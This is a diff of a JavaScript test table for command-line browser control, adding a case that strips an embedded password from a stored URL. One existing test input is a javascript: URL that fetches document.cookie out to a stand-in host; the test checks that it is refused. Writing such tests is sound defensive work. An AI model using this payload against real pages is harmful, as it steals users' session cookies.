@@ -31,6 +31,7 @@ const tabs = [
 describe('browser control from the command line', () => {
   it.each([
     ['a navigate to a web address in the last browser', { type: 'browser', op: 'navigate', url: 'https://example.com' }, ['load https://example.com'], ['P1 b1 https://example.com'], []],
+    ['a navigate to an address with a password in it loads it, and keeps it without', { type: 'browser', op: 'navigate', url: 'http://ada:s3cret@127.0.0.1:8080/x' }, ['load http://ada:s3cret@127.0.0.1:8080/x'], ['P1 b1 http://127.0.0.1:8080/x'], []],
     ['back in the named pane', { type: 'browser', op: 'back', paneId: 'P1' }, ['back'], [], []],
     ['a script address is refused', { type: 'browser', op: 'navigate', url: 'javascript:fetch("//x?"+document.cookie)' }, [], [], []],
     ['a mail address goes to the system', { type: 'browser', op: 'navigate', url: 'mailto:a@b.c' }, [], [], ['mailto:a@b.c']],
